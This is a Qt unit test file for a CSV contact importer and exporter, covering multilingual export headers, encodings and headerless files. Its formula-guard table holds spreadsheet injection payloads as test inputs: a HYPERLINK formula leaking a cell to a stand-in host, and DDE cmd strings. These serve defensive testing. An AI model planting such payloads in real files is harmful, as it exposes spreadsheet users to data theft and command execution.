/*
 * Checks that readCsv turns contact files from many programs and languages into phone entries, and
 * that csvText writes cells which read back as intended. A table function fills named rows with a
 * file or header and the result it must give; the test of the same name then runs once per row,
 * reads the bytes and compares. Entries are compared through entriesOf as six fields in the order
 * of the export's own header: name, phone, e-mail, mobile, address, note. Beside the entries, the
 * tests check what the read reports about itself: skipped rows, lines before the header, encoding,
 * a missing header, a cut file and shortened entries.
 */
#include "iotest.h"
#include "core/fieldtext.h"
#include "core/phonelist.h"
#include "io/csv.h"

#include <QStringEncoder>
#include <QTest>

using namespace carnetix;
using namespace carnetix::test;

// Holds no data of its own, so the tests share no state and can run alone or in a different order.
class TestCsv : public QObject {
    Q_OBJECT

private slots:
    // Qt Test finds the tests through the private slots and pairs a test with its table by the
    // _data ending. Renaming one of a pair without the other leaves the test without its rows.
    void rows_data();
    void rows();
    void outlookLanguages_data();
    void outlookLanguages();
    void addressBookLanguages_data();
    void addressBookLanguages();
    void preamble_data();
    void preamble();
    void cutInsideQuotes();
    void encodings_data();
    void encodings();
    void headerless_data();
    void headerless();
    void notContacts_data();
    void notContacts();
    void formulaCells_data();
    void formulaCells();
    void guardOnlyWhereWritten_data();
    void guardOnlyWhereWritten();
    void wideRowStaysSmall_data();
    void wideRowStaysSmall();
};

// Sample files written for these tests after RFC 4180 and the column names
// of the big webmail and mail programs' exports.
void TestCsv::rows_data()
{
    // The types given here must match those in the QFETCH calls of rows(), because Qt Test aborts
    // on a mismatch at run time and the compiler does not notice it.
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QList<Fields>>("entries");
    QTest::addColumn<int>("empty");

    // Ana's Name cell is used as it stands, while Ion has none and gets his name from Given Name
    // and Family Name. The typed phones are sorted by type, Mobile to the mobile field and Home to
    // the phone field, and the second e-mail goes to the note under its type, Work. The last two
    // rows yield no entry, though the first of them has a birthday, and emptySkipped is 1 for the
    // two.
    QTest::newRow("webmail export")
        << QByteArray("Name,Given Name,Additional Name,Family Name,Nickname,Birthday,Notes,Group Membership,"
                      "E-mail 1 - Type,E-mail 1 - Value,E-mail 2 - Type,E-mail 2 - Value,"
                      "Phone 1 - Type,Phone 1 - Value,Phone 2 - Type,Phone 2 - Value,"
                      "Address 1 - Type,Address 1 - Formatted,Address 1 - Street,Address 1 - City\r\n"
                      "Ana Popescu,Ana,,Popescu,,1990-02-03,\"Colega, birou 2\",* myContacts,"
                      "* Home,ana@example.ro,Work,ana.p@firma.ro,"
                      "Mobile,+40 722 111 222,Home,021 555 0101,"
                      "Home,\"Str. Lunga 5\nBrasov\",Str. Lunga 5,Brasov\r\n"
                      ",Ion,,Ionescu,,,,,,,,,Work,021 000 000,,,,,,\r\n"
                      ",,,,,1999-01-01,,,,,,,,,,,,,,\r\n"
                      ",,,,,,,,,,,,,,,,,,,\r\n")
        << QList<Fields>{
               {"Ana Popescu", "021 555 0101", "ana@example.ro", "+40 722 111 222", "Str. Lunga 5, Brasov",
                "Colega, birou 2; Birthday: 1990-02-03; Work: ana.p@firma.ro"},
               {"Ion Ionescu", "021 000 000", "", "", "", ""},
           }
        << 1;

    // A semicolon or line break inside quotes belongs to the cell; the break becomes a blank and
    // doubled quotes become single ones. The two UTF-8 bytes C8 98 are expected as the single byte
    // AA, so entries hold code-page text. The literals are split before "an" because a hex escape
    // would otherwise take the letter a as one more digit.
    QTest::newRow("semicolons and a byte order mark")
        << QByteArray("\xEF\xBB\xBF\"First Name\";\"Last Name\";\"Mobile Phone\";\"E-mail Address\";"
                      "\"Home Address\";\"Notes\";\"Company\"\r\n"
                      "\"\xC8\x98tefan\";\"Mure\xC8\x99" "an\";\"0744 123 456\";\"stefan@example.ro\";"
                      "\"Str. Mare 1; ap. 2\";\"linia 1\r\nlinia 2 \"\"citat\"\"\";Vantro\r\n")
        << QList<Fields>{{"\xAAtefan Mure\xBA" "an", "", "stefan@example.ro", "0744 123 456", "Str. Mare 1; ap. 2",
                          "linia 1 linia 2 \"citat\"; Company: Vantro"}}
        << 0;

    // Blanks around a name survive, and the last row counts although no line break ends it.
    // Bogdan's seventh cell has no header above it, so it goes to the note under its position,
    // counted from 1: "Column 7: extra".
    QTest::newRow("own export, blanks kept, lone LF and no final break")
        << QByteArray("Name,Phone,E-mail,Mobile,Address,Note\n"
                      " Ana ,1,,,,\"a,b\"\n"
                      "Bogdan,2,b@x.ro,3,\"Str. \"\"X\"\"\",n,extra")
        << QList<Fields>{{" Ana ", "1", "", "", "", "a,b"}, {"Bogdan", "2", "b@x.ro", "3", "Str. \"X\"", "n; Column 7: extra"}}
        << 0;

    // A lone byte AA is not valid UTF-8, so the file cannot be read as such, and the name must
    // come out with that same byte.
    QTest::newRow("tab separated, code-page text")
        << QByteArray("Name\tPhone\n\xAAt. Mare\t5\n")
        << QList<Fields>{{"\xAAt. Mare", "5", "", "", "", ""}}
        << 0;

    // The webmail's current layout: labels, several values in one cell, the
    // primary one starred, address parts beside the formatted address.
    QTest::newRow("webmail, current layout")
        << QByteArray("First Name,Middle Name,Last Name,Phonetic First Name,Name Prefix,Nickname,File As,Notes,Photo,"
                      "Labels,E-mail 1 - Label,E-mail 1 - Value,Phone 1 - Label,Phone 1 - Value,"
                      "Phone 2 - Label,Phone 2 - Value,Phone 3 - Label,Phone 3 - Value,"
                      "Address 1 - Label,Address 1 - Formatted,Address 1 - Street,Address 1 - City,"
                      "Address 1 - PO Box,Address 1 - Region,Address 1 - Postal Code,Address 1 - Country,"
                      "Address 1 - Extended Address,Address 2 - Label,Address 2 - Formatted,"
                      "Website 1 - Label,Website 1 - Value\r\n"
                      "Ana,Maria,Popescu,,,Ani,,,https://photos.example/a.jpg,* myContacts ::: Prieteni ::: * starred,"
                      "* Home,ana@example.ro ::: ana2@example.ro,* Mobile,0722 111 222 ::: 0744 333 444,"
                      "Work,021 555 0101,Work Fax,021 555 0102,"
                      "Home,\"Str. Lunga 5\nBl. A\n500030 Brasov\",Str. Lunga 5,Brasov,,Brasov,500030,Romania,Bl. A,"
                      "Work,\"Bd. Unirii 1, Bucuresti\",Blog,https://ana.example\r\n"
                      ",,,,,,,,,* myContacts,,,Mobile,0733 000 111,,,,,,,,,,,,,,,,,\r\n")
        << QList<Fields>{
               {"Ana Maria Popescu", "021 555 0101", "ana@example.ro", "0722 111 222",
                "Str. Lunga 5, Bl. A, 500030 Brasov, Brasov, Romania",
                "Nickname: Ani; Labels: Prieteni, starred; Home: ana2@example.ro; Mobile: 0744 333 444; "
                "Work Fax: 021 555 0102; Blog: https://ana.example; Work: Bd. Unirii 1, Bucuresti"},
               {"", "", "", "0733 000 111", "", ""},
           }
        << 0;

    // The business address comes first in this file and fills the address field; the home address
    // is joined in the note under the name of its first column. The postal code goes before the
    // city, as in "010061 Bucuresti", and empty parts such as the state leave no stray comma. The
    // e-mail type and display name appear nowhere in the result, not even in the note.
    QTest::newRow("mail program, English, two addresses in parts")
        << QByteArray("\"Title\",\"First Name\",\"Middle Name\",\"Last Name\",\"Suffix\",\"Company\","
                      "\"Business Street\",\"Business Street 2\",\"Business City\",\"Business State\","
                      "\"Business Postal Code\",\"Business Country/Region\",\"Home Street\",\"Home City\","
                      "\"Home State\",\"Home Postal Code\",\"Home Country/Region\",\"Business Fax\","
                      "\"Business Phone\",\"Home Phone\",\"Mobile Phone\",\"Pager\",\"E-mail Address\","
                      "\"E-mail Type\",\"E-mail Display Name\",\"E-mail 2 Address\",\"Notes\"\r\n"
                      "\"\",\"Ion\",\"\",\"Ionescu\",\"\",\"Vantro\",\"Calea Victoriei 10\",\"Et. 2\","
                      "\"Bucuresti\",\"\",\"010061\",\"Romania\",\"Str. Mica 3\",\"Sibiu\",\"SB\",\"\",\"\","
                      "\"021 000 0002\",\"021 000 0001\",\"0269 000 000\",\"0722 000 000\",\"\",\"ion@example.ro\","
                      "\"SMTP\",\"Ion Ionescu (ion@example.ro)\",\"ion@acasa.ro\",\"Client vechi\"\r\n")
        << QList<Fields>{{"Ion Ionescu", "021 000 0001", "ion@example.ro", "0722 000 000",
                          "Calea Victoriei 10, Et. 2, 010061 Bucuresti, Romania",
                          "Client vechi; Company: Vantro; Business Fax: 021 000 0002; Home Phone: 0269 000 000; "
                          "E-mail 2 Address: ion@acasa.ro; Home Street: Str. Mica 3, Sibiu, SB"}}
        << 0;

    // The address is expected from its parts, not from the whole cell: "MA" stands only in the
    // whole cell and is missing from the result. Using both would give the street and city twice.
    QTest::newRow("a whole address beside its street and city")
        << QByteArray("Name,Home Address,Home Street,Home City,Home Postal Code,Work Address\n"
                      "Ana,\"422 S. New Lane\nStoughton, MA 02072\",422 S. New Lane,Stoughton,02072,"
                      "\"Bd. Unirii 1, Bucuresti\"\n")
        << QList<Fields>{{"Ana", "", "", "", "422 S. New Lane, 02072 Stoughton", "Work Address: Bd. Unirii 1, Bucuresti"}}
        << 0;

    // The display name repeats the first and last name, so it must be used once and leave nothing
    // in the note. The second address line joins between street and city.
    QTest::newRow("address book, Thunderbird's columns")
        << QByteArray("First Name,Last Name,Display Name,Nickname,Primary Email,Secondary Email,Work Phone,"
                      "Home Phone,Fax Number,Mobile Number,Home Address,Home Address 2,Home City,Home State,"
                      "Home ZipCode,Home Country,Work Address,Work City,Notes\n"
                      "Elena,Marin,Elena Marin,,elena@example.org,,021 111,,,0733 555,Str. Florilor 2,Ap. 4,"
                      "Cluj-Napoca,CJ,400000,Romania,,,\n")
        << QList<Fields>{{"Elena Marin", "021 111", "elena@example.org", "0733 555",
                          "Str. Florilor 2, Ap. 4, 400000 Cluj-Napoca, CJ, Romania", ""}}
        << 0;
}

// The same contact as the mail program exports it in each language it
// speaks: names, phones, e-mail and address parts find their fields.
void TestCsv::outlookLanguages_data()
{
    // The table has no expected result because outlookLanguages() expects the same entry for each
    // header.
    QTest::addColumn<QByteArray>("header");
    // The data line in outlookLanguages() is fixed, so a header added here must name its eight
    // columns in this order: first name, last name, mobile, e-mail, business phone, street, city,
    // postal code.
    const auto row = [](const char *name, const char *header) { QTest::newRow(name) << QByteArray(header); };
    // "Nume" is the last name here because "Prenume" stands beside it. In encodings_data() the
    // same word stands alone and names the whole name, so its meaning depends on the other
    // columns.
    row("Romanian", "Prenume;Nume;Telefon mobil;Adres\xC4\x83 de e-mail;Telefon serviciu;Strad\xC4\x83 domiciliu;"
                    "Ora\xC8\x99 domiciliu;Cod po\xC8\x99tal domiciliu");
    // Column names must be found with plain letters too, as in "Oras" for the spelling with a
    // comma below the s.
    row("Romanian, without diacritics", "Prenume;Nume;Telefon mobil;Adresa de e-mail;Telefon serviciu;"
                                        "Strada domiciliu;Oras domiciliu;Cod postal domiciliu");
    row("English", "First Name;Last Name;Mobile Phone;E-mail Address;Business Phone;Home Street;Home City;"
                   "Home Postal Code");
    row("German", "Vorname;Nachname;Mobiltelefon;E-Mail-Adresse;Telefon gesch\xC3\xA4" "ftlich;Stra\xC3\x9F" "e privat;"
                  "Ort privat;Postleitzahl privat");
    row("French", "Pr\xC3\xA9nom;Nom;T\xC3\xA9l. mobile;Adresse de messagerie;T\xC3\xA9l\xC3\xA9phone (bureau);"
                  "Rue (domicile);Ville (domicile);Code postal (domicile)");
    // "Ufficio" has no word for telephone in it, yet its column has to fill the phone field.
    row("Italian", "Nome;Cognome;Cellulare;Indirizzo posta elettronica;Ufficio;Via (ab.);Citt\xC3\xA0 (ab.);CAP (ab.)");
    row("Spanish", "Nombre;Apellidos;M\xC3\xB3vil;Direcci\xC3\xB3n de correo electr\xC3\xB3nico;"
                   "Tel\xC3\xA9" "fono del trabajo;Calle del domicilio;Ciudad del domicilio;"
                   "C\xC3\xB3" "digo postal del domicilio");
    row("Portuguese", "Nome;Sobrenome;Telefone celular;Endere\xC3\xA7o de email;Telefone comercial;Rua residencial;"
                      "Cidade residencial;CEP residencial");
    row("Dutch", "Voornaam;Achternaam;Mobiele telefoon;E-mailadres;Telefoon werk;Adres thuis;Plaats thuis;"
                 "Postcode thuis");
    row("Polish", "Imi\xC4\x99;Nazwisko;Telefon kom\xC3\xB3rkowy;Adres e-mail;Telefon s\xC5\x82u\xC5\xBC" "bowy;"
                  "Ulica (dom);Miasto (dom);Kod pocztowy (dom)");
    row("Hungarian", "Ut\xC3\xB3n\xC3\xA9v;Vezet\xC3\xA9kn\xC3\xA9v;Mobiltelefon;E-mail c\xC3\xADm;Munkahelyi telefon;"
                     "Otthoni utca;Otthoni v\xC3\xA1ros;Otthoni ir\xC3\xA1ny\xC3\xADt\xC3\xB3sz\xC3\xA1m");
    // Blanks around a column name and the case of its letters do not count, unlike blanks in a
    // data cell, which rows_data() expects to be kept.
    row("letter case and blanks differ", "  PRENUME ; nume;TELEFON MOBIL;adresa de E-MAIL;telefon serviciu;"
                                         "strada domiciliu;oras domiciliu;cod postal domiciliu");
}

void TestCsv::outlookLanguages()
{
    QFETCH(QByteArray, header);
    const QByteArray file = header + "\r\nAna;Pop;0722 111 222;ana@example.ro;021 555 0101;Str. Mare 1;Brasov;500030\r\n";
    const ContactRead read = readCsv(file.toStdString());
    // The empty note is part of the check: a column whose name was not recognised would show up
    // there with its label. The postal code comes before the city in the result although its
    // column comes after it.
    QCOMPARE(entriesOf(read), (QList<Fields>{{"Ana Pop", "021 555 0101", "ana@example.ro", "0722 111 222",
                                              "Str. Mare 1, 500030 Brasov", ""}}));
    // The names must be found through the header and not guessed from the cells, which could give
    // a similar entry.
    QVERIFY(!read.headerless);
}

// The address book's export in each language it speaks, with the column
// names of its published translations: the display name is the name, and
// a city or postal code named without its place belongs to the address
// before it.
void TestCsv::addressBookLanguages_data()
{
    QTest::addColumn<QByteArray>("header");
    // These headers are written with their letters instead of escapes, so the source has to be
    // compiled as UTF-8 for the right bytes to reach readCsv.
    const auto row = [](const char *name, const char *header) { QTest::newRow(name) << QByteArray(header); };
    row("English", "First Name;Last Name;Display Name;Primary Email;Work Phone;Mobile Number;Home Address;"
                   "Home City;Home ZipCode;Work Address;Work City");
    row("German", "Vorname;Nachname;Anzeigename;Primäre E-Mail-Adresse;Tel. dienstlich;Mobil-Tel.-Nr.;"
                  "Privat: Adresse;Privat: Ort;Privat: PLZ;Dienstlich: Adresse;Dienstlich: Ort");
    // There is no business phone among these columns, so the private one has to fill the phone
    // field. The name column is plain "Name", beside separate first and last names.
    row("German, the Windows address book", "Vorname;Nachname;Name;E-Mail-Adresse;Telefon (privat);Mobiltelefon;"
                                             "Straße (privat);Ort (privat);Postleitzahl (privat);"
                                             "Straße (geschäftlich);Ort (geschäftlich)");
    // "Ville" appears twice, and only its position tells the two apart: the first belongs to the
    // private address, the second to the professional one. Looking columns up by name alone would
    // mix the cities.
    row("French", "Prénom;Nom de famille;Nom à afficher;Première adresse électronique;Tél. professionnel ;Portable;"
                  "Adresse privée;Ville;Code postal;Adresse professionnelle;Ville");
    row("Italian", "Nome;Cognome;Nome visualizzato;E-mail primaria;Telefono lavoro;Numero cellulare;"
                   "Indirizzo di casa;Città di residenza;CAP di residenza;Indirizzo di lavoro;Città di lavoro");
    row("Spanish", "Nombre;Apellidos;Nombre mostrado;Dirección de correo electrónico principal;Teléfono (Trabajo);"
                   "Teléfono móvil;Dirección personal;Ciudad donde vive;Código postal;Dirección de trabajo;"
                   "Ciudad (Trabajo)");
    row("Portuguese", "Primeiro nome;Sobrenome;Apresentar como;E-mail primário;Telefone comercial;Número celular;"
                      "Endereço;Cidade;CEP;Endereço de trabalho;Cidade de trabalho");
    row("Dutch", "Voornaam;Achternaam;Weergavenaam;Eerste e-mail;Telefoon werk;Mobiel nummer;Adres;Woonplaats;"
                 "Postcode;Werkadres;Werklocatie");
    row("Polish", "Imię;Nazwisko;Wyświetlana nazwa;Podstawowy e-mail;Telefonu służbowy;Numer telefonu komórkowego;"
                  "Adres domowy;Miasto (dom);Kod pocztowy (dom);Adres służbowy;Miasto (praca)");
    // The last name ends in a colon after its bracket, and the column must still be taken as the
    // work city.
    row("Hungarian", "Utónév;Vezetéknév;Megjelenő név;Elsődleges e-mail;Munkahelyi telefon;Mobil;Otthoni cím;"
                     "Város;Irányítószám;Munkahelyi cím;Város (munkahely):");
    row("Romanian", "Prenume;Nume de familie;Nume de afișat;Email primar;Telefon serviciu;Telefon mobil;"
                    "Adresă acasă;Localitate domiciliu;Cod poștal domiciliu;Adresă serviciu;Localitate serviciu");
}

void TestCsv::addressBookLanguages()
{
    QFETCH(QByteArray, header);
    // Eleven cells in a fixed order, which the headers above must follow. "Ana Maria Pop" differs
    // from "Ana" plus "Pop" on purpose, so a name put together from its parts would fail the
    // comparison.
    const QByteArray file =
        header + "\r\nAna;Pop;Ana Maria Pop;ana@example.ro;021 555 0101;0722 111 222;Str. Mare 1;Brasov;500030;"
                 "Bd. Unirii 2;Bucuresti\r\n";
    const ContactRead read = readCsv(file.toStdString());
    // The size is checked first because at(0) needs an entry; a failed QCOMPARE returns from the
    // test before that line.
    QCOMPARE(entriesOf(read).size(), 1);
    const Fields got = entriesOf(read).at(0);
    // Only the first five fields are the same for each language; the note carries a label taken
    // from the header and is checked apart.
    QCOMPARE(got.mid(0, 5), (Fields{"Ana Maria Pop", "021 555 0101", "ana@example.ro", "0722 111 222",
                                    "Str. Mare 1, 500030 Brasov"}));
    // The label before the colon changes with the language, so only the end of the note is
    // compared. "Ana" must not be in it: the first name gives way to the display name and is not
    // to be kept as a leftover.
    QVERIFY2(got[5].endsWith(": Bd. Unirii 2, Bucuresti") && !got[5].contains("Ana"), got[5].constData());
}

// A note the export puts before its header row (the professional network's
// connections): the header is found, the lines before it skipped and
// counted.
void TestCsv::preamble_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QList<Fields>>("entries");
    QTest::addColumn<int>("linesBefore");
    // The three lines are "Notes:", the quoted paragraph and the blank one. The commas in the
    // paragraph are inside quotes, so they do not make it look like a row of several columns.
    // Ion's empty company and position leave no label in his note.
    QTest::newRow("notes, a quoted paragraph, a blank line")
        << QByteArray("Notes:\n\"When exporting your connection data, you may notice that some of the email "
                      "addresses are missing, see https://example.com/help, or ask.\"\n\n"
                      "First Name,Last Name,URL,Email Address,Company,Position,Connected On\n"
                      "Ana,Pop,https://example.com/in/ana,ana@example.ro,Vantro,Inginer,03 Feb 2024\n"
                      "Ion,Ionescu,https://example.com/in/ion,,,,05 Mar 2024\n")
        << QList<Fields>{{"Ana Pop", "", "ana@example.ro", "", "",
                          "URL: https://example.com/in/ana; Company: Vantro; Position: Inginer; "
                          "Connected On: 03 Feb 2024"},
                         {"Ion Ionescu", "", "", "", "", "URL: https://example.com/in/ion; Connected On: 05 Mar 2024"}}
        << 3;
    // The title line has no semicolon, so the separator has to come from the lines after it.
    QTest::newRow("a title line, semicolons after it")
        << QByteArray("Export of 2024-02-03\r\nName;Phone\r\nAna;0722\r\n")
        << QList<Fields>{{"Ana", "0722", "", "", "", ""}} << 1;
    // "Notes:" below the header is a contact's name. Skipping is for lines above the header only,
    // so this row must stay an entry.
    QTest::newRow("header first: nothing skipped")
        << QByteArray("Name,Phone\nNotes:,1\n") << QList<Fields>{{"Notes:", "1", "", "", "", ""}} << 0;
}

void TestCsv::preamble()
{
    QFETCH(QByteArray, file);
    QFETCH(QList<Fields>, entries);
    QFETCH(int, linesBefore);
    const ContactRead read = readCsv(file.toStdString());
    QCOMPARE(entriesOf(read), entries);
    QCOMPARE(read.linesBeforeHeader, linesBefore);
    QVERIFY(!read.headerless);
}

void TestCsv::rows()
{
    QFETCH(QByteArray, file);
    QFETCH(QList<Fields>, entries);
    QFETCH(int, empty);
    // The view does not own its bytes, so file must live until readCsv has returned. Its length is
    // passed along, so the text is not measured up to a zero byte.
    std::string_view bytes(file.constData(), std::size_t(file.size()));
    // For a file shorter than three bytes substr gives what there is, and the comparison is simply
    // false.
    if (bytes.substr(0, 3) == "\xEF\xBB\xBF")
        bytes.remove_prefix(3);  // the caller drops the mark
    const ContactRead read = readCsv(bytes);
    QCOMPARE(entriesOf(read), entries);
    QCOMPARE(read.emptySkipped, empty);
    // Also holds for the file without a final line break: ending without one is not the same as
    // being cut.
    QVERIFY(!read.cut);
}

void TestCsv::cutInsideQuotes()
{
    // The quote before the 2 is never closed, so the file ends inside Bogdan's phone. The
    // unfinished row is dropped instead of kept with half a number, the complete row before it
    // stays, and cut tells the caller.
    const ContactRead read = readCsv("Name,Phone\r\nAna,1\r\nBogdan,\"2\r\n");
    QCOMPARE(entriesOf(read), (QList<Fields>{{"Ana", "1", "", "", "", ""}}));
    QVERIFY(read.cut);
}

// Files in another character set than UTF-8 read in theirs, and the read
// says which; each name arrives as its letters, not as another set's.
void TestCsv::encodings_data()
{
    QTest::addColumn<QString>("charset");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("encoding");
    // The letters are the forms with a cedilla (U+015E, U+0162), since windows-1250 has no form
    // with a comma below. With those the encoder would report an error and the test would stop
    // before reading.
    const QString ro = QStringLiteral("Nume,Telefon\n\u015etefan Mure\u015fan,0722 111 222\n\u0162\u0103ranu Ana,0744 333 444\n"
                                      "Ion Br\u00e2ncoveanu,021 555 666\nMaria St\u00eeng\u0103,0733 000 111\n");
    QTest::newRow("Romanian, windows-1250") << "windows-1250" << ro << "windows-1250";
    // One byte above ASCII is all there is to go by here, so the character set must be found
    // without a longer sample.
    QTest::newRow("Romanian, one short name")
        << "windows-1250" << QStringLiteral("Nume,Telefon\n\u015etefan,0722\n") << "windows-1250";
    QTest::newRow("Polish, windows-1250")
        << "windows-1250" << QStringLiteral("Name,Phone\n\u0141ukasz \u017b\u00f3\u0142\u0107,+48 22 111 22 33\n"
                                            "\u015awi\u0119ty Ja\u015b,+48 600 111 222\n")
        << "windows-1250";
    QTest::newRow("Hungarian, windows-1250")
        << "windows-1250" << QStringLiteral("Name,Phone\nKov\u00e1cs \u0150rs,+36 1 234 5678\nSzab\u00f3 \u00c9va,+36 30 111 2222\n")
        << "windows-1250";
    QTest::newRow("Russian, windows-1251")
        << "windows-1251" << QStringLiteral("Name,Phone\n\u0410\u043d\u0434\u0440\u0435\u0439 \u0421\u043f\u0438\u0447\u0430\u043a,+7 495 111 22 33\n"
                                            "\u041e\u043b\u044c\u0433\u0430 \u041f\u0435\u0442\u0440\u043e\u0432\u0430,+7 812 444 55 66\n")
        << "windows-1251";
    QTest::newRow("Japanese, Shift_JIS")
        << "Shift_JIS" << QStringLiteral("Name,Phone\n\u5c71\u7530\u592a\u90ce,03-1234-5678\n\u4f50\u85e4\u82b1\u5b50,090-1111-2222\n"
                                         "\u9234\u6728\u4e00\u90ce,06-9876-5432\n")
        << "Shift_JIS";
    QTest::newRow("French, windows-1252")
        << "windows-1252" << QStringLiteral("Nom,T\u00e9l\u00e9phone\nFran\u00e7ois Lef\u00e8vre,01 23 45 67 89\n"
                                            "H\u00e9l\u00e8ne Dupr\u00e9,06 11 22 33 44\nJ\u00e9r\u00f4me G\u00e2teau,04 55 66 77 88\n")
        << "windows-1252";
    // The same text as in the first row, now stored as UTF-8, so both files are held to the same
    // names.
    QTest::newRow("UTF-8 needs no guess") << "UTF-8" << ro << "";
    QTest::newRow("ASCII needs no guess") << "UTF-8" << QStringLiteral("Name,Phone\nAna,1\n") << "";
}

void TestCsv::encodings()
{
    QFETCH(QString, charset);
    QFETCH(QString, text);
    QFETCH(QString, encoding);
    // Which character sets Qt knows by name, beyond the Unicode ones and Latin-1, depends on how
    // it was built. Where one is missing, the next check fails the row before anything is read.
    QStringEncoder encoder(charset.toLatin1().constData());
    QVERIFY(encoder.isValid());
    // encode() returns an object that converts only when it is turned into a byte array. Declaring
    // file as QByteArray does that here; with auto, hasError() below would be asked before any
    // text was converted.
    const QByteArray file = encoder.encode(text);
    QVERIFY(!encoder.hasError());
    const ContactRead read = readCsv(file.toStdString());
    QCOMPARE(read.encoding, encoding);
    // What the import would keep of each name read rightly.
    QList<QByteArray> expected, got;
    // Skipping empty parts drops the piece after the final line break, which would otherwise add
    // an empty name to the expected list.
    const QStringList lines = text.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    // Starts at 1 to pass over the header. The names go through nameBytes, so letters of different
    // scripts are compared in the form in which entries store them, not as Unicode.
    for (qsizetype i = 1; i < lines.size(); ++i)
        expected << QByteArray::fromStdString(nameBytes(lines[i].section(QLatin1Char(','), 0, 0)));
    for (const TPhoneEntry &e : read.entries)
        got << QByteArray::fromStdString(e.name());
    QCOMPARE(got, expected);
}

// No header row: the columns are read by what they hold, and the read says so.
void TestCsv::headerless_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QList<Fields>>("entries");
    QTest::addColumn<bool>("headerless");
    // The first line is a contact and must not be lost as a header. Brackets, dots and dashes in
    // Ion's number do not keep the column from being read as phones.
    QTest::newRow("name, phone, e-mail")
        << QByteArray("Ana Pop,0722 111 222,ana@example.ro\nIon Ionescu,+40 (21) 555-01.01,ion@example.ro\n")
        << QList<Fields>{{"Ana Pop", "0722 111 222", "ana@example.ro", "", "", ""},
                         {"Ion Ionescu", "+40 (21) 555-01.01", "ion@example.ro", "", "", ""}}
        << true;
    // Two columns of words before the phone are joined as first and last name. The fourth column
    // fits no field and goes to the note as "Column 4", and Ion's missing phone does not stop the
    // third from counting as the phone column.
    QTest::newRow("first and last name, a note, a gap")
        << QByteArray("Ana;Pop;0722 111 222;colega\nIon;Ionescu;;vecin\nMihai;Stan;0744 000 000;\n")
        << QList<Fields>{{"Ana Pop", "0722 111 222", "", "", "", "Column 4: colega"},
                         {"Ion Ionescu", "", "", "", "", "Column 4: vecin"},
                         {"Mihai Stan", "0744 000 000", "", "", "", ""}}
        << true;
    QTest::newRow("e-mails only") << QByteArray("a@x.ro\nb@x.ro\n")
                                  << QList<Fields>{{"", "", "a@x.ro", "", "", ""}, {"", "", "b@x.ro", "", "", ""}}
                                  << true;
    // The words of the first line are not known, but the cells below are clearly names and phones.
    // That line must then not become an entry, and since the file does have a header, headerless
    // stays false.
    QTest::newRow("a header in names not known")
        << QByteArray("Nimi,Puhelin\nAna,0722 111 222\nIon,0744 333 444\n")
        << QList<Fields>{{"Ana", "0722 111 222", "", "", "", ""}, {"Ion", "0744 333 444", "", "", "", ""}}
        << false;
}

void TestCsv::headerless()
{
    QFETCH(QByteArray, file);
    QFETCH(QList<Fields>, entries);
    QFETCH(bool, headerless);
    const ContactRead read = readCsv(file.toStdString());
    QCOMPARE(entriesOf(read), entries);
    QCOMPARE(read.headerless, headerless);
}

void TestCsv::notContacts_data()
{
    QTest::addColumn<QByteArray>("file");
    // The comma after "Ana" splits the first line into two cells, so finding a separator is not
    // enough to make a file a contact list.
    QTest::newRow("plain text") << QByteArray("Dear Ana,\nsee you on Monday.\n");
    QTest::newRow("a letter") << QByteArray("just a letter\nto a friend\n");
    QTest::newRow("unknown columns") << QByteArray("Product,Price\nTea,3\n");
    // Short numbers such as 2020 and 15 must not pass for phones.
    QTest::newRow("years and counts") << QByteArray("Year,Count\n2020,15\n2021,17\n");
    // Two columns of words alone are not first and last names; in headerless_data() a similar pair
    // is accepted beside a phone column.
    QTest::newRow("words in columns") << QByteArray("red,green\nblue,white\n");
    // An empty file is an error too, not a read with no entries, so callers must be ready to catch
    // ImportError.
    QTest::newRow("empty") << QByteArray("");
}

void TestCsv::notContacts()
{
    QFETCH(QByteArray, file);
    // Passes only when an ImportError is thrown; returning normally or throwing another type fails
    // the row.
    QVERIFY_THROWS_EXCEPTION(ImportError, readCsv(file.toStdString()));
}

// A cell a spreadsheet would take for a formula is written as text, with
// an apostrophe; a phone number is not. Control characters leave as blanks.
// Read back, every field is what was written.
void TestCsv::formulaCells_data()
{
    QTest::addColumn<QByteArray>("field");
    QTest::addColumn<QByteArray>("cell");
    QTest::addColumn<QByteArray>("readBack");
    const auto row = [](const char *name, const QByteArray &field, const QByteArray &cell, const QByteArray &back) {
        QTest::newRow(name) << field << cell << back;
    };
    // The apostrophe goes inside the quotes, as the first character of the cell. The quotes are
    // needed for the comma and the inner quotes, which are doubled.
    row("link", "=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click me\")",
        "\"'=HYPERLINK(\"\"http://x.example/?leak=\"\"&B2,\"\"Click me\"\")\"",
        "=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click me\")");
    row("at", "@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)");
    row("plus and a letter", "+A1", "'+A1", "+A1");
    row("minus and a letter", "-cmd|' /C calc'!A0", "'-cmd|' /C calc'!A0", "-cmd|' /C calc'!A0");
    // A digit after the sign does not make it a number: a second plus further on is enough for the
    // apostrophe. Looking only at the character after the sign would let this cell through bare.
    row("plus and a formula after a digit", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0");
    row("minus and a formula after a digit", "-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0", "-1+cmd|' /C calc'!A0");
    row("a sum", "+2+3", "'+2+3", "+2+3");
    row("a difference", "-2+3", "'-2+3", "-2+3");
    // A leading tab does not hide the formula behind it. The apostrophe goes before the tab, and
    // both the tab and the rest come back on reading.
    row("a tab first", "\t=1+1", "'\t=1+1", "\t=1+1");
    row("phone with brackets, dots, dashes and a slash", "+40 (21) 311-22.33/4", "+40 (21) 311-22.33/4",
        "+40 (21) 311-22.33/4");
    row("phone with country code", "+40 721 000 000", "+40 721 000 000", "+40 721 000 000");
    row("minus and a digit", "-5", "-5", "-5");
    row("plus and a blank", "+ 40", "+ 40", "+ 40");
    row("lone minus", "-", "-", "-");
    // The field already begins with the guard and a formula, so it gets a second apostrophe.
    // Written with one, it would read back as "=1+1" and lose its own.
    row("formula after an apostrophe", "'=1+1", "''=1+1", "'=1+1");
    row("apostrophe and text", "'abc", "'abc", "'abc");
    row("equals inside", "a=b", "a=b", "a=b");
    // Each control character becomes one blank, so this field reads back changed: the blanks stay
